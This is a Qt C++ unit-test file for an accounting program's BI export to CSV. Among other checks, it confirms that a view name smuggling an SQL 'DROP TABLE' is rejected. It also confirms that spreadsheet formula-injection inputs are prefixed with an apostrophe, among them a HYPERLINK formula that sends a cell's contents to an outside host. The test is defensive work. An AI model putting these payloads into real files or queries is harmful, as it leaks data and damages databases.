// The BI views as CSV: read back by Python's csv module with amounts as decimal numbers, answered from a read-only
// connection, written into a folder only for those who may see the reports.

#include "filesizelimit.h"
#include "postfixture.h"

#include "core/access.h"
#include "services/exchange.h"

#include <QDir>
#include <QJsonDocument>
#include <QJsonObject>
#include <QMap>
#include <QProcess>
#include <QUrl>

using namespace tuvel;
using namespace tuvel::test;

namespace {

const QString User = QStringLiteral("Мария Георгиева");

// A partner whose name holds a semicolon, and a posted document of 1,000,000.00 € and 0.05 € with a quoted basis;
// the second line has the note given.
struct BiBooks : Books {
    explicit BiBooks(const QString &note = QStringLiteral(""))
    {
        smallChart();
        account(QStringLiteral("411"), QStringLiteral("active"), QStringLiteral("41"), QStringLiteral("Клиенти"));
        account(QStringLiteral("702"), QStringLiteral("income"), QStringLiteral("70"), QStringLiteral("Приходи; услуги"));
        const qint64 p = partner(QStringLiteral("Алфа; Бета ООД"), QStringLiteral("131234568"));
        db->exec(QStringLiteral("INSERT INTO documents (type_code, kind, doc_date, partner_id, basis) "
                                "VALUES ('МО', 'order', '2026-03-10', ?, 'Договор \"Север\"')"),
                 {p});
        const qint64 doc = db->scalar(QStringLiteral("SELECT MAX(id) FROM documents")).toLongLong();
        db->exec(QStringLiteral("INSERT INTO entries (document_id, line_no, debit_code, credit_code, amount_cents, note) "
                                "VALUES (?, 1, '411', '702', 100000000, 'ред\nвтори'), (?, 2, '411', '702', 5, ?)"),
                 {doc, doc, note});
        db->exec(QStringLiteral("UPDATE documents SET status = 'posted', number = '1' WHERE id = ?"), {doc});
    }
    ExchangeService service(const QString &user = User) const { return ExchangeService{*db, user}; }
};

const QByteArray Bom = QByteArrayLiteral("\xEF\xBB\xBF");

// Invoice 10.03.2026 to Бета: 2 × „Стол „Орто““ at 50,00 and 1 × „Монтаж“ at 20,00, base 120,00 and VAT 24,00.
struct LineBooks : PostBooks {
    qint64 sale()
    {
        DocLine chairs = goodsLine(QStringLiteral("Стол „Орто“"), 2'000'000, 50'000'000);
        chairs.unit = QStringLiteral("бр");
        chairs.account = QStringLiteral("702");
        DocLine fitting = goodsLine(QStringLiteral("Монтаж"), 1'000'000, 20'000'000);
        fitting.itemId = serviceItem;
        fitting.unit = QStringLiteral("ч");
        fitting.account = QStringLiteral("702");
        DocumentInput in = invoice(bgPlain, {chairs, fitting}, Day);
        in.typeCode = QStringLiteral("ФА");
        const OpResult r = service().save(in, true);
        if (!r.ok())
            qWarning("%s", qPrintable(r.error));
        return r.id;
    }
};

} // namespace

class TestExchangeBi : public QObject {
    Q_OBJECT

private slots:
    void csv();
    void formulas_data();
    void formulas();
    void reversedLines_data();
    void reversedLines();
    void python();
    void libreOffice();
    void readOnly();
    void folder();
};

void TestExchangeBi::csv()
{
    BiBooks b;
    const ExchangeService s = b.service();
    for (const char *name : {"partners", "BI_LEDGER", "bi_ledger; DROP TABLE partners", ""})
        QCOMPARE(s.viewCsv(QString::fromUtf8(name)), QByteArray());

    const QByteArray partners = s.viewCsv(QStringLiteral("bi_partners"));
    QCOMPARE(partners, Bom + "id;name;role;eik;vat_number;city;country;active\r\n"
                             "1;\"Алфа; Бета ООД\";;131234568;;;BG;1\r\n");
    const QList<QByteArray> ledger = s.viewCsv(QStringLiteral("bi_ledger")).split('\n');
    QVERIFY(ledger.at(0).startsWith(Bom + "entry_id;document_id;date;year;month;document_type;document_number;basis;"));
    QVERIFY(ledger.at(1).contains(";2026-03-10;2026;3;МО;1;\"Договор \"\"Север\"\"\";\"Алфа; Бета ООД\";131234568;411;Клиенти;"
                                  "702;\"Приходи; услуги\";1000000.0;\"ред"));
    QVERIFY(ledger.at(2).startsWith("втори\";0.0;;;0.0\r"));
    QVERIFY(ledger.at(3).contains(";0.05;;0.0;;;0.0\r"));
    QCOMPARE(s.viewCsv(QStringLiteral("bi_invoice_lines")),
             Bom + "document_id;type;number;date;kind;partner;item_code;description;quantity;unit;price;base;vat\r\n");
}

void TestExchangeBi::formulas_data()
{
    QTest::addColumn<QString>("note");  // a line's note, as a bank statement's details bring it
    QTest::addColumn<QByteArray>("field"); // the note's field in bi_ledger.csv

    QTest::newRow("hyperlink") << QStringLiteral("=HYPERLINK(\"http://x/?\"&A1;\"Плащане\")")
                               << QByteArray("\"'=HYPERLINK(\"\"http://x/?\"\"&A1;\"\"Плащане\"\")\"");
    QTest::newRow("plus") << QStringLiteral("+359 888 123") << QByteArray("'+359 888 123");
    QTest::newRow("minus") << QStringLiteral("-2+3") << QByteArray("'-2+3");
    QTest::newRow("at") << QStringLiteral("@SUM(A1)") << QByteArray("'@SUM(A1)");
    QTest::newRow("tab") << QStringLiteral("\t=1") << QByteArray("'\t=1");
    QTest::newRow("carriage return") << QStringLiteral("\r=1") << QByteArray("\"'\r=1\"");
    // A number and a text with the sign inside stay as they are.
    QTest::newRow("negative number") << QStringLiteral("-12.50") << QByteArray("-12.50");
    QTest::newRow("sign inside") << QStringLiteral("Плащане = 5") << QByteArray("Плащане = 5");
}

// A text that a spreadsheet would run as a formula is written with an apostrophe before it; the amounts, the dates
// and the numbers of the row are unchanged.
void TestExchangeBi::formulas()
{
    QFETCH(QString, note);
    QFETCH(QByteArray, field);
    const BiBooks b(note);
    const QByteArray ledger = b.service().viewCsv(QStringLiteral("bi_ledger"));
    QVERIFY2(ledger.contains(";2026-03-10;2026;3;МО;1;"), ledger.constData());
    QVERIFY2(ledger.contains(";\"Приходи; услуги\";0.05;" + field + ";0.0;;;0.0\r\n"), ledger.constData());
}

void TestExchangeBi::reversedLines_data()
{
    QTest::addColumn<bool>("credit");   // taken back by a credit note of the whole invoice rather than a storno
    QTest::addColumn<bool>("restored"); // that credit note stornoed in turn on 20.03
    // The lines of the reversals: type, date, item code, description, quantity, unit, price, base, VAT.
    QTest::addColumn<QStringList>("rows");
    QTest::addColumn<QString>("net"); // quantity, base and VAT of the whole view

    // The invoice's lines as the document of the type on the day takes them: back (negated) or again.
    const auto lines = [](const char *type, const char *day, bool back) {
        const QString head = QString::fromUtf8(type) + QLatin1Char('|') + QLatin1String(day) + QLatin1Char('|');
        const QString minus = back ? QStringLiteral("-") : QString();
        return QStringList{head + QStringLiteral("|Стол „Орто“|") + minus + QStringLiteral("2|бр|50|") + minus
                               + QStringLiteral("100|") + minus + QStringLiteral("20"),
                           head + QStringLiteral("У1|Монтаж|") + minus + QStringLiteral("1|ч|20|") + minus
                               + QStringLiteral("20|") + minus + QStringLiteral("4")};
    };
    QTest::newRow("storno") << false << false << lines("СТ", "2026-03-15", true) << "0.00|0.00|0.00";
    QTest::newRow("whole credit note") << true << false << lines("КИ", "2026-03-15", true) << "0.00|0.00|0.00";
    QTest::newRow("credit note stornoed")
        << true << true << lines("КИ", "2026-03-15", true) + lines("СТ", "2026-03-20", false) << "3.00|120.00|24.00";
}

// A storno and the credit note of a whole invoice have no lines of their own: the view gives them the lines they
// take back, negated, on their own date, so that sales by item net to what stands.
void TestExchangeBi::reversedLines()
{
    QFETCH(bool, credit);
    QFETCH(bool, restored);
    QFETCH(QStringList, rows);
    QFETCH(QString, net);
    LineBooks b;
    const qint64 sale = b.sale();
    QVERIFY(sale > 0);
    DocumentService s = b.service();
    const OpResult back = credit ? s.creditNote(sale, QDate(2026, 3, 15), QStringLiteral("Върната стока"))
                                 : s.storno(sale, QDate(2026, 3, 15));
    QCOMPARE(back.error, QString());
    if (restored)
        QCOMPARE(s.storno(back.id, QDate(2026, 3, 20)).error, QString());

    QStringList got;
    QSqlQuery q = b.db->exec(QStringLiteral("SELECT type, date, item_code, description, quantity, unit, price, base, vat "
                                            "FROM bi_invoice_lines WHERE document_id <> ?"),
                             {sale});
    while (q.next()) {
        QStringList cells;
        for (int i = 0; i < 9; ++i)
            cells << q.value(i).toString();
        got << cells.join(QLatin1Char('|'));
    }
    QCOMPARE(got, rows);
    QCOMPARE(b.db->scalar(QStringLiteral("SELECT printf('%.2f|%.2f|%.2f', SUM(quantity), SUM(base), SUM(vat)) "
                                         "FROM bi_invoice_lines"))
                 .toString(),
             net);
    // The file of the view states the reversal's lines as decimal numbers.
    QVERIFY(ExchangeService(*b.db, User)
                .viewCsv(QStringLiteral("bi_invoice_lines"))
                .contains(";Стол „Орто“;-2.0;бр;50.0;-100.0;-20.0\r\n"));
}

// Every file read by Python's csv module: the header is the view's columns and the amounts are decimal numbers.
void TestExchangeBi::python()
{
    const QString python = QStringLiteral("/usr/bin/python3");
    if (!QFileInfo::exists(python))
        QSKIP("no /usr/bin/python3 on this machine");
    BiBooks b;
    QTemporaryDir out;
    const OpResult r = b.service().exportBi(out.filePath(QStringLiteral("Orvexa BI")));
    QCOMPARE(r.error, QString());
    QCOMPARE(r.id, 5);
    QProcess p;
    p.setWorkingDirectory(out.filePath(QStringLiteral("Orvexa BI")));
    p.start(python, {QStringLiteral("-c"), QStringLiteral(R"(
import csv, glob, json
out = {}
for path in sorted(glob.glob('*.csv')):
    with open(path, encoding='utf-8-sig', newline='') as f:
        rows = list(csv.DictReader(f, delimiter=';'))
    out[path] = rows
ledger = out['bi_ledger.csv']
months = out['bi_account_months.csv']
print(json.dumps({
    'files': sorted(out),
    'amount': sum(float(r['amount']) for r in ledger),
    'notes': [r['note'] for r in ledger],
    'partner': ledger[0]['partner'],
    'debit702': sum(float(r['debit']) for r in months if r['account'] == '702'),
    'credit702': sum(float(r['credit']) for r in months if r['account'] == '702'),
    'total': float(out['bi_documents.csv'][0]['entries_total']),
}))
)")});
    QVERIFY(p.waitForFinished(30000));
    QCOMPARE(p.exitCode(), 0);
    const QJsonObject got = QJsonDocument::fromJson(p.readAllStandardOutput()).object();
    QCOMPARE(got.value("files").toVariant().toStringList(),
             (QStringList{"bi_account_months.csv", "bi_documents.csv", "bi_invoice_lines.csv", "bi_ledger.csv",
                          "bi_partners.csv"}));
    // 1,000,000.00 € and 0.05 €.
    QCOMPARE(got.value("amount").toDouble(), 1000000.05);
    QCOMPARE(got.value("total").toDouble(), 1000000.05);
    QCOMPARE(got.value("credit702").toDouble(), 1000000.05);
    QCOMPARE(got.value("debit702").toDouble(), 0.0);
    QCOMPARE(got.value("notes").toVariant().toStringList(), (QStringList{"ред\nвтори", ""}));
    QCOMPARE(got.value("partner").toString(), QStringLiteral("Алфа; Бета ООД"));
}

// LibreOffice reads the amounts as numbers: written back as CSV, 1000000.0 comes out as the number 1000000.
void TestExchangeBi::libreOffice()
{
    const QString office = QStringLiteral("/usr/bin/soffice");
    if (!QFileInfo::exists(office))
        QSKIP("no LibreOffice on this machine");
    BiBooks b;
    QTemporaryDir out;
    QCOMPARE(b.service().exportBi(out.path()).error, QString());
    QProcess p;
    p.start(office, {QStringLiteral("-env:UserInstallation=") + QUrl::fromLocalFile(out.filePath(QStringLiteral("profile"))).toString(),
                     QStringLiteral("--headless"), QStringLiteral("--infilter=CSV:59,34,76,1,,1033"),
                     QStringLiteral("--convert-to"), QStringLiteral("csv:Text - txt - csv (StarCalc):44,34,76,1,,1033"),
                     QStringLiteral("--outdir"), out.filePath(QStringLiteral("back")), out.filePath(QStringLiteral("bi_documents.csv"))});
    QVERIFY(p.waitForFinished(120000));
    QCOMPARE(p.exitCode(), 0);
    const QList<QByteArray> lines = bytesOf(out.filePath(QStringLiteral("back/bi_documents.csv"))).split('\n');
    QVERIFY(lines.size() >= 2);
    QVERIFY2(lines.at(1).endsWith(",0,0,,0,1000000.05"), lines.at(1).constData());
}

// The views answer over a connection that cannot write, as a BI tool opens the file.
void TestExchangeBi::readOnly()
{
    BiBooks b;
    const QList<BiView> views = b.service().biViews();
    QStringList names;
    for (const BiView &v : views)
        names << QStringLiteral("%1=%2").arg(v.name).arg(v.rows);
    QCOMPARE(names, (QStringList{"bi_ledger=2", "bi_account_months=2", "bi_documents=1", "bi_partners=1", "bi_invoice_lines=0"}));
    QCOMPARE(views.at(0).description, QStringLiteral("Осчетоводените статии с документа, контрагента и имената на сметките"));

    const std::unique_ptr<Database> ro = Database::openReadOnly(b.path());
    const ExchangeService s{*ro, User};
    QStringList again;
    for (const BiView &v : s.biViews()) {
        again << QStringLiteral("%1=%2").arg(v.name).arg(v.rows);
        QCOMPARE(s.viewCsv(v.name), b.service().viewCsv(v.name));
    }
    QCOMPARE(again, names);
    QVERIFY_THROWS_EXCEPTION(DbError, ro->exec(QStringLiteral("DELETE FROM partners")));
}

void TestExchangeBi::folder()
{
    BiBooks b;
    QTemporaryDir out;
    const QString target = out.filePath(QStringLiteral("нова/Orvexa BI"));
    QCOMPARE(b.service().exportBi(target).id, 5);
    b.db->exec(QStringLiteral("INSERT INTO partners (name) VALUES ('Гама')"));
    QCOMPARE(b.service().exportBi(target).id, 5);
    QCOMPARE(QDir(target).entryList(QDir::Files).size(), 5);
    QCOMPARE(bytesOf(QDir(target).filePath(QStringLiteral("bi_partners.csv"))), b.service().viewCsv(QStringLiteral("bi_partners")));

    // The tables of one export go together: one that cannot be written leaves every earlier table as it was.
    const QString blocked = QDir(target).filePath(QStringLiteral("bi_partners.csv"));
    QVERIFY(QFile::remove(blocked));
    QVERIFY(QDir().mkpath(blocked));
    QMap<QString, QByteArray> earlier;
    for (const QString &name : QDir(target).entryList(QDir::Files)) {
        QFile file(QDir(target).filePath(name));
        QVERIFY(file.open(QIODevice::WriteOnly));
        file.write("the earlier export");
        earlier.insert(name, "the earlier export");
    }
    QCOMPARE(earlier.size(), 4);
    QCOMPARE(b.service().exportBi(target).error,
             QStringLiteral("Файлът „%1“ не може да бъде записан: на това място има папка.").arg(QDir::toNativeSeparators(blocked)));
    QMap<QString, QByteArray> after;
    for (const QString &name : QDir(target).entryList(QDir::Files | QDir::Hidden))
        after.insert(name, bytesOf(QDir(target).filePath(name)));
    QCOMPARE(after, earlier);
    QVERIFY(QDir(target).rmdir(QStringLiteral("bi_partners.csv")));

    // Tables that the disk does not take, into folders the export makes: none of those folders stays.
    {
        const FileSizeLimit limit(16);
        const QString error = b.service().exportBi(out.filePath(QStringLiteral("друга/Orvexa BI"))).error;
        QVERIFY2(error.startsWith(QStringLiteral("Файлът „")), qPrintable(error));
    }
    QVERIFY(!QFileInfo::exists(out.filePath(QStringLiteral("друга"))));

    // A folder that cannot be made: a file of that name is in the way.
    QFile blocker(out.filePath(QStringLiteral("файл")));
    QVERIFY(blocker.open(QIODevice::WriteOnly));
    blocker.close();
    QCOMPARE(b.service().exportBi(out.filePath(QStringLiteral("файл/BI"))).error,
             QStringLiteral("Папката „%1“ не може да бъде създадена.").arg(QDir::toNativeSeparators(out.filePath(QStringLiteral("файл/BI")))));

    b.db->exec(QStringLiteral("INSERT INTO roles (code, name, note, builtin) VALUES ('clerk', 'Деловодител', '', 0)"));
    b.db->exec(QStringLiteral("INSERT INTO users (login, full_name, role) VALUES ('ana', 'Ана Деловодител', 'clerk')"));
    const QString elsewhere = out.filePath(QStringLiteral("деловодител"));
    const OpResult refused = b.service(QStringLiteral("Ана Деловодител")).exportBi(elsewhere);
    QVERIFY(!refused.error.isEmpty());
    QCOMPARE(refused.id, 0);
    QVERIFY(!QFileInfo::exists(elsewhere));
}

QTEST_GUILESS_MAIN(TestExchangeBi)
#include "tst_exchangebi.moc"
